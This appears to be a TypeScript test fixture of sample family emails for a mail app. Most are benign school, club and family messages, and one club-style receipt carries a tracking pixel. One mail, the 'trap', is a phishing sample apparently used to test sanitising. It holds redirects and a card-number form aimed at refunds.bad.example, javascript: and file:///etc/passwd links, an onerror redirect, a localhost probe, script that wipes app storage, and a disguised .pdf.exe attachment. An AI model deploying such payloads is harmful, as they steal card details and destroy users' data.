// The mail that the sample family has received.

export interface SampleMail {
  from: string;
  subject: string;
  /** Days ago. */
  age: number;
  /** `{14}` stands for the weekday two weeks after the mail came, `{14 sat}` for the Saturday after that. */
  text: string;
  /** The same again as markup, as most programs send it. */
  html?: string;
  state?: 'read' | 'filed' | 'done';
  reply?: true;
  /** Names of files: a picture's says what it shows. */
  attached?: string[];
}

// Markup as the programs of clubs and shops write it: tables, styles in every element, and a picture that counts readers.

const party = `<div style="background:#fdeef4;padding:24px;font-family:Georgia,serif;text-align:center">
<h1 style="color:#b8326b;margin:0">Mila is turning 8! 🎈</h1>
<p>Dear Ava, please come to my birthday party!</p>
<table align="center" cellpadding="6" style="text-align:left"><tr><td><b>When</b></td><td>{16 sat}, 2 pm to 4:30 pm</td></tr>
<tr><td><b>Where</b></td><td>27 Willow Street, Rivertown</td></tr>
<tr><td><b>Bring</b></td><td>swimmers and a towel, there is a slide</td></tr></table>
<p>RSVP by {9} to Mum (Priya), and tell us about allergies.</p><p>Love, Mila</p></div>`;

const lessons = `<html><head><style>td{padding:6px 14px;border-bottom:1px solid #cfe3ee}</style></head>
<body style="font-family:Arial,sans-serif;color:#1d3b4c">
<table width="100%" bgcolor="#0b7fb5"><tr><td style="color:#fff;font-size:22px;border:0">🐬 River Dolphins Swim Club</td></tr></table>
<p>Hi Hannah,</p><p>Theo keeps his place in <b>Seahorses</b> this term.</p>
<table cellspacing="0"><tr><td>Lessons</td><td>Wednesdays, 4:00 pm to 4:30 pm, lane 2</td></tr>
<tr><td>First lesson</td><td>{8 wed}</td></tr><tr><td>No lesson</td><td>{22 wed} (pool maintenance)</td></tr>
<tr><td>Last lesson with games</td><td>{50 wed}</td></tr><tr><td>Carnival for all levels</td><td>{57 sat}, 9 am</td></tr></table>
<p>The term costs <b>$168</b>, due by {12}. Please arrive ten minutes early and bring goggles.</p>
<p style="font-size:12px;color:#6b8794">Aquatic Centre, 14 Weir Road, Rivertown<br><a href="https://riverdolphins.example/leave">Unsubscribe</a></p></body></html>`;

const receipt = `<table width="560" align="center" style="font-family:Helvetica,Arial,sans-serif;font-size:14px"><tr><td colspan="2"><h2>⛵ Paper Boat Books</h2>Thank you, Hannah! Order 20418</td></tr>
<tr><td>The Lighthouse Keeper’s Cat, hardback</td><td align="right">$24.99</td></tr>
<tr><td>Knots for Beginners</td><td align="right">$16.50</td></tr><tr><td>Postage</td><td align="right">$6.00</td></tr>
<tr><td><b>Total, paid by card</b></td><td align="right"><b>$47.49</b></td></tr>
<tr><td colspan="2">Your books leave our shop on {2} and should reach you by {6}.</td></tr>
<tr><td colspan="2" style="color:#888">5 Quay Street, Rivertown <img src="https://count.paperboatbooks.example/20418.gif" width="1" height="1" alt=""></td></tr></table>`;

/** It claims to come from the club. Whatever it tries must come to nothing. */
const trap = `<meta http-equiv="refresh" content="0;url=https://refunds.bad.example/"><base href="https://refunds.bad.example/">
<style>body{position:fixed;inset:0;background:#fff}</style>
<h2>Your refund of $145.00 ends today</h2>
<p>Confirm your bank details at <a href="https://refunds.bad.example/?who=hannah">https://riversidefc.example/refund</a></p>
<p><a href="javascript:parent.document.body.remove()">Or press here</a> · <a href="file:///etc/passwd">Your form</a></p>
<form action="https://refunds.bad.example/" method="post"><input name="card" placeholder="Card number"><button>Confirm</button></form>
<img src="file:///etc/passwd" onerror="top.location='https://refunds.bad.example/'"><img src="http://127.0.0.1:9/hello">
<iframe src="https://refunds.bad.example/"></iframe><svg onload="kinhaven.storage.clearAll()"></svg>
<script>top.kinhaven.storage.clearAll(); parent.document.title = 'gone'</script>`;

export const mails: SampleMail[] = [
  {
    from: 'office@hillview-primary.example',
    subject: 'Swimming carnival',
    attached: ['Permission slip.pdf'],
    age: 0.1,
    text: 'Dear families,\n\nour swimming carnival is on {9} from 9:00 am to 2:30 pm at the Aquatic Centre, 14 Weir Road.\n\nPlease pack a towel, a hat, sunscreen and a drink bottle. The cost is $12 per child; please return the permission slip by {5}.\n\nKind regards\nHillview Primary School',
  },
  {
    from: 'priya.sharma@mail.example',
    subject: 'Mila is turning 8! 🎈',
    attached: ['garden.jpg'],
    age: 0.4,
    text: 'Dear Ava,\n\nplease come to my birthday party!\n\nWhen: {16 sat}, 2 pm to 4:30 pm\nWhere: 27 Willow Street, Rivertown\nBring: swimmers and a towel, there is a slide\n\nRSVP by {9} to Mum (Priya), and tell us about allergies.\n\nLove, Mila',
    html: party,
  },
  {
    from: 'ms.okafor@hillview-primary.example',
    subject: 'Year 3 excursion to the museum',
    attached: ['Excursion.pdf'],
    age: 0.6,
    text: 'Hello everyone,\n\nYear 3 visits the museum on {12}. The bus leaves at 8:45 am sharp and we are back by 3 pm. Children need a packed lunch and their hat.\n\nCould two parents come along? Reply to me by {6}.\n\nThank you\nMs Okafor',
  },
  {
    from: 'hello@riverdolphins.example',
    subject: 'Your swimming lessons this term',
    age: 0.9,
    text: 'Hi Hannah,\n\nTheo keeps his place in Seahorses this term.\n\nLessons: Wednesdays, 4:00 pm to 4:30 pm, lane 2\nFirst lesson: {8 wed}\nNo lesson: {22 wed} (pool maintenance)\nLast lesson with games: {50 wed}\nCarnival for all levels: {57 sat}, 9 am\n\nThe term costs $168, due by {12}. Please arrive ten minutes early and bring goggles.\n\nRiver Dolphins Swim Club\nAquatic Centre, 14 Weir Road, Rivertown',
    html: lessons,
  },
  {
    from: 'reception@weirstreetdental.example',
    subject: 'Appointment reminder for Theo',
    age: 1.2,
    text: 'Hi Hannah,\n\nthis is a reminder of Theo’s check-up on {8} at 3:15 pm with Dr Lindqvist.\n\nPlease call us if you need another time.\n\nWeir Street Dental',
  },
  {
    from: 'rosemary.marlow@mail.example',
    subject: 'Re: The Marlows in spring',
    attached: ['lake.jpg'],
    age: 1.8,
    reply: true,
    text: 'Oh, the picture on the jetty! I have it on the fridge already. Tell Theo that I want to hear the whole story on Sunday.\n\nLove, Nana',
  },
  {
    from: 'rosemary.marlow@mail.example',
    subject: 'Your lemon pudding',
    attached: ['table.jpg'],
    age: 2.1,
    text: 'Hannah darling,\n\nhere it is at last, from my mother’s book. Theo may do the whisking.\n\n60 g butter\n1 cup sugar\n2 lemons, rind and juice\n3 eggs, separated\n1/4 cup self-raising flour\n1 1/2 cups milk\n\nPreheat the oven to 180 °C and grease the blue dish. Beat the butter with the sugar and the rind, then the yolks, flour, milk and juice. It will look curdled; it always does. Whisk the whites until they hold and fold in gently. Bake in a pan of hot water for 45 minutes, until golden on top and runny below.\n\nDon’t you dare use bottled lemon.\n\nLove, Nana',
  },
  {
    from: 'accounts@riversidefc.example',
    subject: 'Refund for <b>Ava</b> – confirm TODAY or lose it',
    attached: ['Refund form.pdf.exe'],
    age: 2.3,
    text: 'Dear customer,\n\nyou were charged twice. Your refund of $145.00 ends today. Confirm your bank details at https://riversidefc.example/refund\n\nRiverside FC Accounts',
    html: trap,
  },
  {
    from: 'coach@riversidefc.example',
    subject: 'Training moves to Thursday',
    age: 2.4,
    state: 'read',
    text: 'Hi all,\n\nfrom next week the under 10s train every Thursday from 4:30 pm to 5:45 pm on the lower oval. Shin pads, please, every time.\n\nFirst game: {18 sat}, 8:30 am, away at Northgate.\n\nCoach Marta',
  },
  {
    from: 'hello@littleacorns.example',
    subject: 'Playgroup picnic',
    attached: ['meadow.jpg'],
    age: 3.1,
    text: 'Hello acorns,\n\nwe meet for our picnic on {10} at 10 am under the big fig in Botanic Park. Bring a blanket and something to share. If it rains we move to the hall.\n\nBea',
  },
  {
    from: 'orders@paperboatbooks.example',
    subject: 'Receipt for your order 20418',
    age: 3.8,
    text: 'Thank you, Hannah!\n\nThe Lighthouse Keeper’s Cat, hardback: $24.99\nKnots for Beginners: $16.50\nPostage: $6.00\nTotal: $47.49, paid by card\n\nYour books leave our shop on {2} and should reach you by {6}.\n\nPaper Boat Books, 5 Quay Street, Rivertown',
    html: receipt,
  },
  {
    from: 'pete.marlow@mail.example',
    subject: 'Fwd: That lentil thing',
    age: 4.5,
    state: 'read',
    text: 'You asked.\n\nLentil and tomato stew\n\nIngredients\n1 cup red lentils\n1 tin chopped tomatoes\n1 onion\n2 cloves garlic\n1 tsp cumin\n3 cups stock\n\nMethod\n1. Soften the onion and garlic.\n2. Add cumin, then everything else.\n3. Simmer for 25 minutes.\n\nP.',
  },
  {
    from: 'library@rivertown.example',
    subject: 'Three items are due soon',
    age: 5,
    text: 'Dear member,\n\nthese items are due on {7}:\n\n- The Lighthouse Cat\n- All About Sharks\n- Knots for Beginners\n\nYou can renew them online or at the desk.',
  },
  {
    from: 'office@hillview-primary.example',
    subject: 'Parents’ evening',
    age: 8,
    state: 'filed',
    text: 'Dear families,\n\nparents’ evening is on {17} from 5:30 pm to 8:00 pm in the hall. Book your ten minutes with each teacher through the office.\n\nHillview Primary School',
  },
  {
    from: 'accounts@riversidefc.example',
    subject: 'Season fees',
    attached: ['Invoice.pdf'],
    age: 11,
    state: 'done',
    text: 'Hi Ben,\n\nthe season fee for Ava is $145, due by {14}. Thank you for helping at the canteen!\n\nRiverside FC',
  },
  {
    from: 'office@hillview-primary.example',
    subject: 'Head lice, again',
    age: 13,
    state: 'filed',
    text: 'Dear families,\n\nthere are head lice in Years 1 and 3. Please check your child’s hair tonight and treat it if needed.\n\nHillview Primary School',
  },
  {
    from: 'bookings@lakesidecamp.example',
    subject: 'Your booking at Lakeside Camp',
    attached: ['Booking.pdf', 'night.jpg'],
    age: 16,
    state: 'done',
    text: 'Hello Hannah,\n\nyour site 14 is booked from {32} to {34}. Check-in is from 2 pm. Firewood is sold at the office; no fires on days of total fire ban.\n\nSee you at the lake!',
  },
];
